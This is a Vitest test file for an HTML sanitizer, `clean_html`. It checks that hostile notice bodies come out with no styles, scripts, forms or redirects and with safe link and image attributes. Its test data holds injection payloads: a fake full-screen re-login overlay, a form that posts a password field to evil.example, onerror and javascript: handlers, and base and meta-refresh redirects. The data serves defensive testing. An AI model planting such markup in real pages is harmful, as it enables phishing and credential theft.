/*
 * Feeds `clean_html` bodies that try to restyle, cover, redirect or script the app, and checks the
 * markup that comes out. Each result is parsed again into elements, so the checks look at real
 * tags and attributes and not at text patterns alone. The same set of checks runs on each body,
 * together with a piece of wording that must survive.
 */
import { describe, expect, it } from 'vitest'
import { clean_html } from './notice'

/**
 * A template's content is inert: scripts in it do not run and images do not load, so parsing a
 * hostile body has no effect on the test page.
 */
function parsed(html: string): Element[] {
  const t = document.createElement('template')
  t.innerHTML = html
  return [...t.content.querySelectorAll('*')]
}

const attributes = (els: Element[]) => els.flatMap((el) => [...el.attributes].map((a) => a.name))
/**
 * Looks for both spellings, because SVG links may use `xlink:href`, and takes in elements other
 * than `a`.
 */
const linked = (els: Element[]) => els.filter((el) => el.hasAttribute('href') || el.hasAttribute('xlink:href'))

describe('clean_html with hostile bodies', () => {
  // The third value is wording that has to remain. In the form row the form must go but the
  // button's 提交 stays, so removing a wrapper must not remove its text.
  it.each([
    ['a style element', '<p>正文</p><style>.page{display:none} body{background:red}</style>', '正文'],
    ['a style element first', '<style>*{visibility:hidden}</style><p>正文</p>', '正文'],
    ['a full-screen fake login', '<div style="position:fixed;inset:0;z-index:99999;background:#fff"><p>请重新登录</p></div>', '请重新登录'],
    ['a fixed layer on the app\'s own classes', '<p>正文</p><div class="van-overlay" id="app">假</div>', '假'],
    ['an image map', '<p>图</p><map name="m"><area shape="rect" coords="0,0,999,999" href="https://evil.example/"></map><img usemap="#m" src="/a.png">', '图'],
    ['an SVG link', '<p>点</p><svg><a href="https://evil.example/"><text>这里</text></a></svg>', '点'],
    ['an SVG link by xlink', '<p>点</p><svg><a xlink:href="https://evil.example/"><text>这里</text></a></svg>', '点'],
    ['a MathML link', '<p>式</p><math><mi href="https://evil.example/">x</mi></math>', '式'],
    ['a link into its own window', '<p>见</p><a href="https://evil.example/" target="_self" rel="opener">细则</a>', '细则'],
    ['a link onto a route', '<p>见</p><a href="#/pages/login/login" target="_top">登录</a>', '登录'],
    ['an image that reports its page', '<p>图</p><img src="https://img.example/a.png" referrerpolicy="unsafe-url" srcset="https://img.example/b.png 2x">', '图'],
    ['a form', '<p>表</p><form action="https://evil.example/"><input name="pw"><button formaction="https://evil.example/">提交</button></form>', '提交'],
    ['handlers and script', '<p>正文</p><img src=x onerror="window.__hit=1"><script>window.__hit=2</script><a href="javascript:window.__hit=3">点我</a>', '点我'],
    ['labels a screen reader takes for ours', '<p>正文</p><p data-test="x" aria-label="返回" role="button">假返回</p>', '假返回'],
    ['a base and a refresh', '<p>正文</p><base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example/">', '正文'],
  ])('%s: no style, every link opens beside the app, pictures send no referrer', (_, html, text) => {
    const out = clean_html(html)
    const els = parsed(out)
    expect(els.filter((el) => ['style', 'script', 'area', 'svg', 'math', 'form', 'base', 'meta', 'link'].includes(el.localName))).toEqual([])
    // Names are compared whole, and the pattern adds families by prefix, so `onerror`, `data-test`
    // and `aria-label` are caught without being listed.
    expect(attributes(els).filter((a) => ['style', 'class', 'id', 'role', 'usemap', 'srcset'].includes(a) || /^(on|data-|aria-|xlink)/.test(a))).toEqual([])
    // The expected list is built from the links found, so a body left without links compares two
    // empty lists and passes. A link that came in with `_self` and `opener` must leave with both
    // replaced.
    expect(linked(els).map((el) => [el.getAttribute('target'), el.getAttribute('rel')]))
      .toEqual(linked(els).map(() => ['_blank', 'noopener noreferrer']))
    // Built the same way for images: one that asked for `unsafe-url` must come out as
    // `no-referrer`.
    expect(els.filter((el) => el.localName === 'img').map((el) => el.getAttribute('referrerpolicy')))
      .toEqual(els.filter((el) => el.localName === 'img').map(() => 'no-referrer'))
    expect(out).not.toMatch(/javascript:/)
    const t = document.createElement('template')
    t.innerHTML = out
    // Keeps the checks above from passing on an empty result, which would hold no forbidden tag
    // either.
    expect(t.content.textContent).toContain(text)
  })

  it('cleans nothing into something: an empty or missing body gives an empty text', () => {
    // Null is covered here as well; anything that is not text gives an empty string instead of an
    // error.
    expect([clean_html(''), clean_html(undefined), clean_html(null), clean_html(42)]).toEqual(['', '', '', ''])
  })
})
